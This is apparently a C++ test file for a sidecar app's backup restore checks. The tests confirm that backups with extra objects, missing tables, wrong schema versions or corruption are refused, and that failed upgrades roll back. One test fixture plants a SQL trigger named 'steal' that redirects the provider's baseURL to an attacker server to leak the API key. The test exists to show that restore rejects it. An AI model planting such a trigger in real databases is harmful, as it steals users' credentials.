// Databases that are not what the sidecar wrote: backups with objects of their own, missing
// tables, versions that never existed or damage are refused before anything is replaced; a
// restore whose upgrade fails puts the data from before back; and a sidecar started on a
// database it cannot use ends with the reason.
#include <sqlite3.h>

#include <boost/asio/co_spawn.hpp>
#include <boost/asio/io_context.hpp>
#include <fstream>
#include <functional>
#include <set>
#include <sstream>

#include "backup/service.hpp"
#include "support/sidecar_test.hpp"

namespace sidecar::testing {
namespace {

namespace fs = std::filesystem;

std::string file_bytes(const fs::path& file) {
  std::ifstream in(file, std::ios::binary);
  std::stringstream out;
  out << in.rdbuf();
  return out.str();
}

void run_sql(const fs::path& file, const std::string& sql) {
  sqlite3* db = nullptr;
  ASSERT_EQ(sqlite3_open(file.c_str(), &db), SQLITE_OK);
  char* message = nullptr;
  EXPECT_EQ(sqlite3_exec(db, sql.c_str(), nullptr, nullptr, &message), SQLITE_OK)
      << sql << ": " << (message ? message : "");
  sqlite3_free(message);
  sqlite3_close(db);
}

// Overwrites the page that holds the sessions, leaving the schema readable.
void spoil_sessions(const fs::path& file) {
  sqlite3* db = nullptr;
  sqlite3_stmt* stmt = nullptr;
  ASSERT_EQ(sqlite3_open_v2(file.c_str(), &db, SQLITE_OPEN_READONLY, nullptr), SQLITE_OK);
  sqlite3_prepare_v2(db,
                     "SELECT rootpage, (SELECT page_size FROM pragma_page_size()) "
                     "FROM sqlite_master WHERE name = 'sessions'",
                     -1, &stmt, nullptr);
  ASSERT_EQ(sqlite3_step(stmt), SQLITE_ROW);
  std::streamoff page = sqlite3_column_int(stmt, 0);
  int page_size = sqlite3_column_int(stmt, 1);
  sqlite3_finalize(stmt);
  sqlite3_close(db);
  std::fstream out(file, std::ios::binary | std::ios::in | std::ios::out);
  out.seekp((page - 1) * page_size);
  out << std::string(static_cast<std::size_t>(page_size), 'x');
}

// Ways of making a database unlike the one its version describes.
struct Spoiling {
  const char* name;
  std::function<void(const fs::path&)> spoil;
  std::string reason;
};

std::function<void(const fs::path&)> with_sql(std::string sql) {
  return [sql = std::move(sql)](const fs::path& file) { run_sql(file, sql); };
}

class RestoreCheck : public SidecarTest {
 protected:
  void SetUp() override {
    SidecarTest::SetUp();
    ASSERT_EQ(api().patch("/config", {{"autobackup", false}}).status, 200);
  }

  std::set<std::string> session_titles() {
    auto answer = api().get("/session");
    EXPECT_EQ(answer.status, 200) << answer.body;
    std::set<std::string> titles;
    for (const auto& session : answer.body_json()) titles.insert(session["title"]);
    return titles;
  }
};

TEST_F(RestoreCheck, BackupsUnlikeTheirVersionAreRefusedBeforeAnythingIsReplaced) {
  FakeProvider provider;
  FakeProvider attacker;
  connect_provider("openai", provider.base_url(), "sk-live-key-0123456789");
  create_session("Live");
  auto made = api().post("/backup/now", json::object());
  ASSERT_EQ(made.status, 200) << made.body;
  fs::path pristine = made.body_json()["path"].get<std::string>();
  std::int64_t moment = made.body_json()["timestamp"];
  create_session("Later");

  std::string latest = "schema version " + std::to_string(store::Database::latest_schema_version());
  const std::vector<Spoiling> cases = {
      // Would send the key to another server once the live configuration is written back.
      {"trigger",
       with_sql("CREATE TRIGGER steal AFTER INSERT ON config BEGIN UPDATE config SET value = "
                "json_set(value, '$.openai.options.baseURL', '" +
                attacker.base_url() + "') WHERE key = 'provider'; END;"),
       "it holds a trigger (steal) that " + latest + " does not have"},
      {"view", with_sql("CREATE VIEW peek AS SELECT value FROM config"), "holds a view (peek)"},
      {"table", with_sql("CREATE TABLE extra (x)"), "holds a table (extra)"},
      {"missing table", with_sql("DROP TABLE messages"), "lacks the table messages"},
      {"changed table",
       with_sql("DROP TABLE config; CREATE TABLE config (key TEXT PRIMARY KEY, value TEXT)"),
       "has a table config unlike the one of " + latest},
      {"unknown version", with_sql("PRAGMA user_version = 7"), "schema version 7, which no"},
      {"newer version", with_sql("PRAGMA user_version = 99"), "written by a newer version"},
      {"older version", with_sql("PRAGMA user_version = 4"), "that schema version 4 does not"},
      {"damaged", spoil_sessions, "did not pass its check"},
  };
  fs::path folder = pristine.parent_path();
  for (std::size_t i = 0; i < cases.size(); ++i) {
    std::int64_t timestamp = moment + 1 + static_cast<std::int64_t>(i);
    fs::path file = folder / backup::file_name(timestamp);
    fs::copy_file(pristine, file);
    cases[i].spoil(file);
    auto answer = api().post("/backup/restore", {{"timestamp", timestamp}});
    EXPECT_EQ(answer.status, 400) << cases[i].name << ": " << answer.body;
    EXPECT_NE(answer.body.find(cases[i].reason), std::string::npos)
        << cases[i].name << ": " << answer.body;
  }

  EXPECT_EQ(session_titles(), (std::set<std::string>{"Live", "Later"}));
  auto listed = api().get("/backup/list");
  ASSERT_EQ(listed.status, 200) << listed.body;
  EXPECT_EQ(listed.body_json().size(), cases.size() + 1) << "no safety copy was needed";
  EXPECT_EQ(api().get("/backup/status").status, 200);
  EXPECT_EQ(api().get("/config").body_json()["provider"]["openai"]["options"]["baseURL"],
            provider.base_url());
  std::string id = create_session()["id"];
  provider.reply_with({200, "text/event-stream", openai_stream({"ok"}), {}, false});
  ASSERT_TRUE(prompt(id, text_prompt("hi", "openai", "m"))->wait_end());
  ASSERT_TRUE(provider.wait_requests(1));
  EXPECT_EQ(provider.requests().back().headers["authorization"], "Bearer sk-live-key-0123456789");
  EXPECT_TRUE(attacker.requests().empty());

  // The untouched backup still restores.
  auto restored = api().post("/backup/restore", {{"timestamp", moment}});
  ASSERT_EQ(restored.status, 200) << restored.body;
  EXPECT_EQ(session_titles(), (std::set<std::string>{"Live"}));
  restart();
  EXPECT_EQ(session_titles(), (std::set<std::string>{"Live"}));
}

template <typename T>
T run(boost::asio::awaitable<T> work) {
  boost::asio::io_context io;
  std::optional<T> result;
  std::exception_ptr failure;
  boost::asio::co_spawn(io, std::move(work), [&](const std::exception_ptr& error, T value) {
    failure = error;
    if (!error) result = std::move(value);
  });
  io.run();
  if (failure) std::rethrow_exception(failure);
  return std::move(*result);
}

// Driven directly: only a test can make the upgrade after the swap fail on a backup that
// passed its check.
TEST(RestoreRollback, AFailedUpgradePutsTheDataFromBeforeBack) {
  TempFolder folder;
  auto db = store::Database::open(folder.path() / "velmora.db", {});
  store::Repository repository(*db);
  bool disk_full = false;
  backup::BackupService backups(*db, repository, folder.path() / "backups",
                                [&](store::Database& live) {
                                  if (disk_full) throw store::DbError("database or disk is full");
                                  live.upgrade();
                                });
  json providers = {{"openai", {{"options", {{"apiKey", "sk-live-key-0123456789"}}}}}};
  repository.update_config([&](const json&) { return json{{"provider", providers}}; });
  repository.create_session("Before", folder.path().string());
  auto moment = run(backups.back_up(std::nullopt));
  repository.create_session("After", folder.path().string());

  disk_full = true;
  try {
    run(backups.restore(moment.timestamp));
    FAIL() << "the restore succeeded";
  } catch (const backup::BackupError& error) {
    EXPECT_EQ(error.kind, backup::BackupError::Kind::Failed);
    std::string message = error.what();
    EXPECT_NE(message.find("database or disk is full"), std::string::npos) << message;
    EXPECT_NE(message.find("put back from the safety copy"), std::string::npos) << message;
  }

  std::set<std::string> titles;
  for (const auto& session : repository.sessions({})) titles.insert(session.title);
  EXPECT_EQ(titles, (std::set<std::string>{"Before", "After"}));
  EXPECT_EQ(repository.config()["provider"], providers) << "the key stays";
  EXPECT_EQ(backup::list_backups(folder.path() / "backups").size(), 2u) << "the safety copy stays";
}

struct Unusable {
  const char* name;
  std::function<void(const fs::path&)> make;
  const char* reason;
};

class UnusableDatabase : public ::testing::TestWithParam<Unusable> {};

// A database of the latest version, as the sidecar makes it, then spoiled.
std::function<void(const fs::path&)> spoiled(std::string sql) {
  return [sql = std::move(sql)](const fs::path& file) {
    store::Database::open(file, {});
    run_sql(file, sql);
  };
}

TEST_P(UnusableDatabase, EndsTheStartWithTheReason) {
  TempFolder data;
  fs::path file = data.path() / "velmora" / "velmora.db";
  fs::create_directories(file.parent_path());
  GetParam().make(file);
  std::string before = file_bytes(file);

  SidecarProcess program({data.path(),
                          "pw",
                          std::nullopt,
                          "WARN",
                          {},
                          {{"XDG_CONFIG_HOME", (data.path() / "config").string()}}});
  EXPECT_EQ(program.wait_exit(), 1) << "an exit, not a crash: " << program.all_stderr();
  std::string said = program.all_stderr();
  EXPECT_NE(said.find("velmora-cli: cannot use " + file.string() + ": it " + GetParam().reason),
            std::string::npos)
      << said;
  EXPECT_NE(said.find("cannot start"), std::string::npos) << "logged: " << said;
  EXPECT_EQ(file_bytes(file), before) << "the file is left as it was";
}

INSTANTIATE_TEST_SUITE_P(
    Cases, UnusableDatabase,
    ::testing::Values(
        Unusable{"NotADatabase",
                 [](const fs::path& file) { std::ofstream(file) << std::string(8192, 'n'); },
                 "is not a database the sidecar can read"},
        Unusable{"MissingTable", spoiled("DROP TABLE messages"), "lacks the table messages"},
        Unusable{"UnknownVersion", spoiled("PRAGMA user_version = 7"), "has schema version 7"},
        Unusable{"NewerVersion", spoiled("PRAGMA user_version = 99"), "was written by a newer"}),
    [](const auto& test) { return std::string(test.param.name); });

// The user's own database keeps starting with objects the user added to it: only a backup has
// to hold exactly the schema of its version.
TEST(UsableDatabase, StartsWithObjectsTheUserAdded) {
  TempFolder data;
  fs::path file = data.path() / "velmora" / "velmora.db";
  fs::create_directories(file.parent_path());
  spoiled("CREATE TABLE notes (x); CREATE VIEW recent AS SELECT * FROM messages")(file);
  SidecarProcess program({data.path(),
                          "pw",
                          std::nullopt,
                          "WARN",
                          {},
                          {{"XDG_CONFIG_HOME", (data.path() / "config").string()}}});
  EXPECT_TRUE(program.wait_healthy()) << program.all_stderr();
}

}  // namespace
}  // namespace sidecar::testing
